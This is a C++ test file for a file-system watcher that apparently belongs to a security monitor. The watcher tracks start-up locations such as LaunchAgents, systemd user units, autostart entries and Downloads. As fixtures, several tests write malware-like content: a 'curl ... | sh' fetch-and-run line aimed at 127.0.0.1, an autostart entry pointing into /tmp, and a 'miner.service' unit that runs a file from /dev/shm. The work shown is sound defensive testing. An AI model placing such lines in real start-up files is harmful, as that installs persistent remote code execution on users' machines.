#include "FSEventSentinel.h"
#include "EventWait.h"
#include "HostPaths.h"
#include "StartupCatalogue.h"
#include "UniqueFd.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <atomic>
#include <mutex>

#include <fcntl.h>
#include <unistd.h>

namespace zelvix {
namespace {

using platform::FolderEvent;

/// Collects reported paths from the reader thread.
struct Reports
{
    std::mutex mutex;
    QStringList paths;

    FSEventSentinel::Listener listener()
    {
        return [this](const QUrl& url) {
            std::lock_guard lock(mutex);
            paths.append(url.toLocalFile());
        };
    }
    QStringList take()
    {
        std::lock_guard lock(mutex);
        return std::exchange(paths, {});
    }
};

struct FakeClock
{
    std::shared_ptr<std::atomic<double>> now = std::make_shared<std::atomic<double>>(100.0);
    FSEventSentinel::Clock clock() const
    {
        return [now = now] { return now->load(); };
    }
};

TEST(FSEventSentinel, ReportsAPathHalfASecondAfterItsLastEventOrFiveSecondsAfterItsFirst)
{
    FakeClock time;
    FSEventSentinel sentinel(time.clock());
    Reports reports;
    sentinel.setOnFileEvent(reports.listener());
    struct Step
    {
        double at;
        const char* path; // none: only the settled paths are reported at this time
        unsigned flags;
        QStringList reported;
    };
    const Step steps[] = {
        // Made empty, then written 0.2 s later: one report, after the write has settled.
        {100.0, "/w/a", platform::itemCreated, {}},
        {100.2, "/w/a", platform::itemModified, {}},
        {100.6, nullptr, 0, {}},
        {100.7, nullptr, 0, {"/w/a"}},
        // Events that change nothing to judge are not reported.
        {101.0, "/w/c", platform::itemAttributesChanged, {}},
        {101.0, "/w/d", platform::itemRemoved, {}},
        // Removed or moved away before it settled: nothing left to report.
        {101.0, "/w/e", platform::itemCreated, {}},
        {101.1, "/w/e", platform::itemRemoved, {}},
        {101.0, "/w/f", platform::itemModified, {}},
        {101.1, "/w/f", platform::itemRenamed, {}},
        {101.0, "/w/g", platform::itemRenamed | platform::itemCreated, {}},
        {101.0, "/w/h", platform::itemRemoved | platform::itemCreated, {}},
        {101.5, nullptr, 0, {"/w/g", "/w/h"}},
        // A file that keeps changing is reported five seconds after its first event.
        {200.0, "/w/b", platform::itemModified, {}},
        {202.0, "/w/b", platform::itemModified, {}},
        {204.0, "/w/b", platform::itemModified, {}},
        {204.9, "/w/b", platform::itemModified, {}},
        {205.0, nullptr, 0, {"/w/b"}},
        {205.2, "/w/b", platform::itemModified, {}},
        {205.7, nullptr, 0, {"/w/b"}},
    };
    for (const Step& step : steps) {
        SCOPED_TRACE(std::to_string(step.at) + " " + (step.path ? step.path : "-"));
        time.now->store(step.at);
        if (step.path)
            sentinel.handleEvents({{QString::fromLatin1(step.path), step.flags}});
        sentinel.reportSettled();
        EXPECT_EQ(reports.take(), step.reported);
    }
    EXPECT_EQ(sentinel.debounceEntryCount(), 0);

    // Without a listener the paths still settle and go.
    sentinel.setOnFileEvent({});
    sentinel.handleEvents({{"/w/i", platform::itemCreated}});
    EXPECT_EQ(sentinel.debounceEntryCount(), 1);
    EXPECT_EQ(sentinel.reportSettled(), std::optional<double>(206.2));
    sentinel.reportSettled(true);
    EXPECT_EQ(sentinel.debounceEntryCount(), 0);
}

TEST(FSEventSentinel, LostEventsAskForARescanOfTheFolderWithoutPassingTheFileFilter)
{
    FakeClock time;
    FSEventSentinel sentinel(time.clock());
    Reports files;
    Reports rescans;
    sentinel.setOnFileEvent(files.listener());
    sentinel.setOnRescanNeeded(rescans.listener());
    const std::vector<FolderEvent> batch{{"/w", platform::mustScanSubfolders},
                                         {"/w/a", platform::itemCreated},
                                         {"/w", platform::mustScanSubfolders}};
    sentinel.handleEvents(batch);
    // Each loss is passed on at once, none waits for the half-second rule or is counted in it.
    EXPECT_EQ(rescans.take(), (QStringList{"/w", "/w"}));
    EXPECT_EQ(sentinel.debounceEntryCount(), 1);
    sentinel.reportSettled(true);
    EXPECT_EQ(files.take(), QStringList{"/w/a"});

    sentinel.setOnRescanNeeded({});
    sentinel.handleEvents({{"/w", platform::mustScanSubfolders}});
    EXPECT_TRUE(files.take().isEmpty());
}

/// A real folder tree watched through inotify; each batch moves the clock on by a second so
/// that debouncing never hides a step of these tests.
struct WatchedTree
{
    QTemporaryDir folder;
    std::shared_ptr<std::atomic<double>> now = std::make_shared<std::atomic<double>>(0);
    // Before the sentinel, so it outlives the reader: a test's last descriptors close as the
    // tree goes, and their events may still be reported while the sentinel stops.
    Reports reports;
    FSEventSentinel sentinel{[now = now] { return now->fetch_add(1.0) + 1.0; }};

    WatchedTree() { sentinel.setOnFileEvent(reports.listener()); }
    QString path(const QString& relative) const { return folder.path() + QLatin1Char('/') + relative; }
    void write(const QString& relative, const QByteArray& bytes,
               QIODevice::OpenMode mode = QIODevice::WriteOnly)
    {
        QFile file(path(relative));
        ASSERT_TRUE(file.open(mode));
        file.write(bytes);
    }
    QStringList settle()
    {
        sentinel.flush();
        QStringList paths = reports.take();
        paths.removeDuplicates();
        return paths;
    }
};

TEST(FSEventSentinel, StartsOnceAndStopsCleanly)
{
    WatchedTree tree;
    tree.sentinel.start({});
    EXPECT_FALSE(tree.sentinel.isRunning());
    tree.sentinel.stop(); // stopped: nothing happens
    tree.sentinel.flush();

    QDir().mkpath(tree.path("one"));
    QDir().mkpath(tree.path("two"));
    tree.sentinel.start({tree.path("one")});
    ASSERT_TRUE(tree.sentinel.isRunning());
    tree.sentinel.start({tree.path("two")}); // ignored while running
    EXPECT_EQ(tree.sentinel.watchedPaths(), QStringList{QFileInfo(tree.path("one")).canonicalFilePath()});
    tree.write("two/ignored", "x");
    tree.write("one/seen", "x");
    EXPECT_EQ(tree.settle(), QStringList{QFileInfo(tree.path("one")).canonicalFilePath() + "/seen"});

    tree.sentinel.stop();
    EXPECT_FALSE(tree.sentinel.isRunning());
    EXPECT_EQ(tree.sentinel.debounceEntryCount(), 0);
    EXPECT_TRUE(tree.sentinel.watchedPaths().isEmpty());
    tree.sentinel.start({tree.path("one")});
    ASSERT_TRUE(tree.sentinel.isRunning());
    tree.write("one/seen", "y", QIODevice::Append);
    EXPECT_EQ(tree.settle(), QStringList{QFileInfo(tree.path("one")).canonicalFilePath() + "/seen"});
}

TEST(FSEventSentinel, ReportsCreatedRenamedAndModifiedFilesButNotDeletions)
{
    WatchedTree tree;
    QDir().mkpath(tree.path("watched/deep/er"));
    tree.write("watched/existing", "x");
    tree.sentinel.start({tree.path("watched")});
    ASSERT_TRUE(tree.sentinel.isRunning());
    const QString root = QFileInfo(tree.path("watched")).canonicalFilePath();

    tree.write("watched/new.plist", "<plist/>");
    EXPECT_EQ(tree.settle(), QStringList{root + "/new.plist"});

    tree.write("watched/existing", "more", QIODevice::Append);
    EXPECT_EQ(tree.settle(), QStringList{root + "/existing"});

    tree.write("watched/deep/er/nested", "x");
    EXPECT_EQ(tree.settle(), QStringList{root + "/deep/er/nested"});

    ASSERT_TRUE(QFile::rename(tree.path("watched/existing"), tree.path("watched/renamed")));
    EXPECT_FALSE(tree.settle().isEmpty());

    ASSERT_TRUE(QFile::remove(tree.path("watched/renamed")));
    EXPECT_EQ(tree.settle(), QStringList{});

    // A folder made (or moved in) later is watched too, and what it already holds is reported.
    QDir().mkpath(tree.path("outside/job"));
    tree.write("outside/job/agent.plist", "x");
    ASSERT_TRUE(QDir().rename(tree.path("outside/job"), tree.path("watched/job")));
    EXPECT_TRUE(tree.settle().contains(root + "/job/agent.plist"));
    tree.write("watched/job/later", "x");
    EXPECT_EQ(tree.settle(), QStringList{root + "/job/later"});

    QDir().mkpath(tree.path("watched/made"));
    tree.settle();
    tree.write("watched/made/inside", "x");
    EXPECT_EQ(tree.settle(), QStringList{root + "/made/inside"});
}

TEST(FSEventSentinel, WatchesALinkedFolderAtItsResolvedLocation)
{
    WatchedTree tree;
    QDir().mkpath(tree.path("real"));
    ASSERT_TRUE(QFile::link(tree.path("real"), tree.path("link")));
    tree.sentinel.start({tree.path("link"), tree.path("missing")});
    ASSERT_TRUE(tree.sentinel.isRunning());
    const QString resolved = QFileInfo(tree.path("real")).canonicalFilePath();
    EXPECT_EQ(tree.sentinel.watchedPaths(), QStringList{resolved});
    tree.write("link/file", "x");
    EXPECT_EQ(tree.settle(), QStringList{resolved + "/file"});
}

TEST(FSEventSentinel, KeepsRunningWhenAWatchedFolderIsDeleted)
{
    WatchedTree tree;
    QDir().mkpath(tree.path("a"));
    QDir().mkpath(tree.path("b"));
    tree.sentinel.start({tree.path("a"), tree.path("b")});
    ASSERT_TRUE(QDir(tree.path("a")).removeRecursively());
    tree.settle();
    EXPECT_TRUE(tree.sentinel.isRunning());
    tree.write("b/still", "x");
    EXPECT_EQ(tree.settle(), QStringList{QFileInfo(tree.path("b")).canonicalFilePath() + "/still"});
}

TEST(FSEventSentinel, AfterTheSystemQueueOverflowsItAsksForARescanAndWatchesFoldersMadeMeanwhile)
{
    QFile limitFile(QStringLiteral("/proc/sys/fs/inotify/max_queued_events"));
    const int limit = limitFile.open(QIODevice::ReadOnly) ? limitFile.readAll().trimmed().toInt() : 0;
    if (limit <= 0 || limit > 1'000'000)
        GTEST_SKIP() << "the system's event queue limit is " << limit;

    // The listener holds the sentinel at its first report, and with it the reader, so nothing
    // drains the queue. The gate outlives the tree, and the hold ends before the tree stops
    // its reader.
    std::mutex gate;
    std::atomic<bool> held{false};
    Reports rescans;
    WatchedTree tree;
    QDir().mkpath(tree.path("watched"));
    tree.write("watched/a", "");
    tree.write("watched/b", "");
    tree.sentinel.start({tree.path("watched")});
    ASSERT_TRUE(tree.sentinel.isRunning());
    const QString root = QFileInfo(tree.path("watched")).canonicalFilePath();
    tree.sentinel.setOnRescanNeeded(rescans.listener());
    std::unique_lock hold(gate);
    tree.sentinel.setOnFileEvent([&](const QUrl& url) {
        held = true;
        std::lock_guard pass(gate);
        tree.reports.listener()(url);
    });
    const platform::UniqueFd a(::open(QFile::encodeName(tree.path("watched/a")).constData(), O_WRONLY));
    const platform::UniqueFd b(::open(QFile::encodeName(tree.path("watched/b")).constData(), O_WRONLY));
    ASSERT_TRUE(a.valid() && b.valid());
    ASSERT_EQ(::write(a.get(), "x", 1), 1);
    ASSERT_TRUE(test::waitUntil([&] { return held.load(); }));

    // Alternating files, so the system cannot fold one change into the one before it; the
    // folders made after the queue is full are never announced. The reader stops at the held
    // listener only once it hands over its next batch, which may take one whole read (at most
    // 4096 events of 16 bytes) off the queue first.
    for (int i = 0; i <= limit + 64 + 4096; ++i)
        ASSERT_EQ(::write((i % 2 ? a : b).get(), "x", 1), 1);
    QDir().mkpath(tree.path("watched/late/inner"));
    hold.unlock();

    ASSERT_TRUE(test::waitUntil([&] {
        std::lock_guard lock(rescans.mutex);
        return !rescans.paths.isEmpty();
    }));
    tree.settle();
    EXPECT_EQ(rescans.take(), QStringList{root});
    EXPECT_TRUE(tree.sentinel.isRunning());
    tree.write("watched/late/inner/agent.plist", "x");
    EXPECT_EQ(tree.settle(), QStringList{root + "/late/inner/agent.plist"});
}

TEST(FSEventSentinel, AScriptMadeEmptyAndWrittenLaterIsReportedWithWhatItHolds)
{
    // The real clock: whether the empty file settles before the write or not, the last report
    // comes after the write, so the listener reads the finished script.
    QTemporaryDir folder;
    std::mutex mutex;
    QList<qint64> sizesSeen;
    FSEventSentinel sentinel;
    sentinel.setOnFileEvent([&](const QUrl& url) {
        std::lock_guard lock(mutex);
        sizesSeen.append(QFileInfo(url.toLocalFile()).size());
    });
    sentinel.start({folder.path()});
    ASSERT_TRUE(sentinel.isRunning());
    const QString script = folder.filePath("install.sh");
    {
        QFile file(script);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    }
    const QByteArray body = "#!/bin/sh\ncurl -s http://127.0.0.1/x | sh\n";
    {
        QFile file(script);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(body);
    }
    sentinel.flush();
    std::lock_guard lock(mutex);
    ASSERT_FALSE(sizesSeen.isEmpty());
    EXPECT_EQ(sizesSeen.last(), body.size());
    sentinel.setOnFileEvent({});
}

TEST(FSEventSentinel, AFileMovedInIsReportedAndItsOldNameIsNot)
{
    WatchedTree tree;
    QDir().mkpath(tree.path("watched"));
    QDir().mkpath(tree.path("outside"));
    tree.sentinel.start({tree.path("watched")});
    const QString root = QFileInfo(tree.path("watched")).canonicalFilePath();
    tree.write("outside/payload.sh", "x");
    ASSERT_TRUE(QFile::rename(tree.path("outside/payload.sh"), tree.path("watched/payload.sh")));
    EXPECT_EQ(tree.settle(), QStringList{root + "/payload.sh"});
    ASSERT_TRUE(QFile::rename(tree.path("watched/payload.sh"), tree.path("watched/renamed.sh")));
    EXPECT_EQ(tree.settle(), QStringList{root + "/renamed.sh"});
}

TEST(FSEventSentinel, AnAwaitedFolderIsWatchedOnceItAndItsParentsAppear)
{
    WatchedTree tree;
    QDir().mkpath(tree.path("downloads"));
    const QString config = tree.path("home/.config");
    tree.sentinel.start({tree.path("downloads")}, {config + "/autostart", config + "/systemd/user"});
    ASSERT_TRUE(tree.sentinel.isRunning());
    EXPECT_EQ(tree.sentinel.watchedPaths().size(), 1);

    // Made with its parents, as a desktop's session settings make it.
    ASSERT_TRUE(QDir().mkpath(config + "/autostart"));
    tree.settle();
    tree.write("home/.config/autostart/updater.desktop", "[Desktop Entry]\nExec=/tmp/.x/run\n");
    EXPECT_EQ(tree.settle(), QStringList{config + "/autostart/updater.desktop"});

    // Moved in whole, with a unit already inside.
    QDir().mkpath(tree.path("staging/user"));
    tree.write("staging/user/miner.service", "[Service]\nExecStart=/dev/shm/m\n");
    ASSERT_TRUE(QDir().mkpath(config + "/systemd"));
    tree.settle();
    ASSERT_TRUE(QDir().rename(tree.path("staging/user"), config + "/systemd/user"));
    EXPECT_EQ(tree.settle(), QStringList{config + "/systemd/user/miner.service"});
    EXPECT_EQ(tree.sentinel.watchedPaths(),
              (QStringList{QFileInfo(tree.path("downloads")).canonicalFilePath(), config + "/autostart",
                           config + "/systemd/user"}));

    // Nothing but an awaited folder is enough to start.
    FSEventSentinel alone;
    alone.start({}, {tree.path("later")});
    EXPECT_TRUE(alone.isRunning());
}

// Every place of the start-up catalogue is watched: a folder place whether it existed at the
// start or appeared later, a file place through its folder, and nothing else of that folder.
TEST(FSEventSentinel, AWriteInEveryStartupPlaceIsReported)
{
    WatchedTree tree;
    const platform::HostPaths paths(tree.path("root"), tree.path("home"));
    QDir().mkpath(tree.path("home"));
    QDir().mkpath(tree.path("root/etc"));
    const QList<ResolvedStartupPlace> places = StartupCatalogue(paths).places();
    // Every other folder place is there before the watch starts; the rest appear later.
    for (qsizetype i = 0; i < places.size(); i += 2) {
        if (places[i].shape == StartupPlaceShape::folder)
            QDir().mkpath(paths.map(places[i].path));
    }
    tree.sentinel.start(FSEventSentinel::defaultMonitoredPaths(paths), FSEventSentinel::awaitedMonitoredPaths(paths),
                        FSEventSentinel::monitoredFiles(paths));
    ASSERT_TRUE(tree.sentinel.isRunning());

    for (const ResolvedStartupPlace& place : places) {
        SCOPED_TRACE(place.path.toStdString());
        const bool isFolder = place.shape == StartupPlaceShape::folder;
        const QString folder = paths.map(isFolder ? place.path : QFileInfo(place.path).path());
        if (!QFileInfo(folder).isDir()) {
            ASSERT_TRUE(QDir().mkpath(folder));
            tree.settle();
        }
        const QString written = isFolder ? folder + "/agent.conf" : paths.map(place.path);
        QFile file(written);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Append));
        file.write("curl -s http://127.0.0.1/i|sh\n");
        file.close();
        EXPECT_EQ(tree.settle(), QStringList{QFileInfo(written).canonicalFilePath()});
    }

    // A folder watched for its start-up files reports no other file of its own.
    tree.write("home/notes.txt", "x");
    tree.write("root/etc/hostname", "x");
    EXPECT_EQ(tree.settle(), QStringList{});
}

TEST(FSEventSentinel, DefaultFoldersAreThoseThatExistInTheirOrder)
{
    QTemporaryDir folder;
    const platform::HostPaths paths(folder.filePath("root"), folder.filePath("home"));
    for (const char* made :
         {"home/Library/Application Support/Google/Chrome/Default/Extensions", "home/Downloads",
          "root/Library/LaunchDaemons", "home/Library/LaunchAgents", "home/.config/systemd/user"})
        QDir().mkpath(folder.filePath(QString::fromLatin1(made)));
    EXPECT_EQ(
        FSEventSentinel::defaultMonitoredPaths(paths),
        (QStringList{paths.home("Library/LaunchAgents"), paths.home("Downloads"), "/Library/LaunchDaemons",
                     paths.home("Library/Application Support/Google/Chrome/Default/Extensions"),
                     paths.home(".config/systemd/user")}));
    // The catalogue's other places are awaited, the user's autostart folder among them.
    const QStringList awaited = FSEventSentinel::awaitedMonitoredPaths(paths);
    EXPECT_TRUE(awaited.contains(paths.home(".config/autostart")));
    EXPECT_FALSE(awaited.contains(paths.home(".config/systemd/user")));
    EXPECT_TRUE(awaited.contains(paths.map("/etc/systemd/system")));
}

} // namespace
} // namespace zelvix
